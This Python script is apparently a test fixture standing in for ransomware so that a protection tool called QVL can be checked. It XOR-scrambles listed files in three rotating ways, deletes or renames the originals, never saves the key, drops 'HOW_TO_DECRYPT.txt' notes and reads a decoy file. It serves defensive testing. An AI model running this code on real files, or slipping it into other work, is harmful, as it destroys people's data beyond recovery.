#!/usr/bin/python3
# A stand-in for ransomware, run by the test as the protected account:
#   encryptor.py <list of files> <home> <decoy>
# Each file of the list is scrambled in one of three ways, in turn: written
# encrypted beside it (".locked") with the original deleted, encrypted in
# place (same name, same size), or renamed to ".locked" and then encrypted.
# It drops a note in every folder it went through and in the home, then
# reads the decoy (where QVL stops it) and waits.
import os
import sys
import time

key = bytes((b % 255) + 1 for b in os.urandom(32))  # no zero byte: every byte changes


def scramble(data):
    return bytes(b ^ key[i % len(key)] for i, b in enumerate(data))


with open(sys.argv[1]) as f:
    files = [line.rstrip("\n") for line in f if line.strip()]
for i, path in enumerate(files):
    with open(path, "rb") as f:
        data = f.read()
    how = i % 3
    if how == 0:
        with open(path + ".locked", "wb") as f:
            f.write(scramble(data))
        os.remove(path)
    elif how == 1:
        with open(path, "r+b") as f:
            f.write(scramble(data))
    else:
        os.rename(path, path + ".locked")
        with open(path + ".locked", "r+b") as f:
            f.write(scramble(data))
for folder in sorted({os.path.dirname(p) for p in files} | {sys.argv[2]}):
    with open(os.path.join(folder, "HOW_TO_DECRYPT.txt"), "w") as f:
        f.write("Your files are encrypted.\n")
with open(sys.argv[3], "rb") as f:
    f.read()
time.sleep(120)
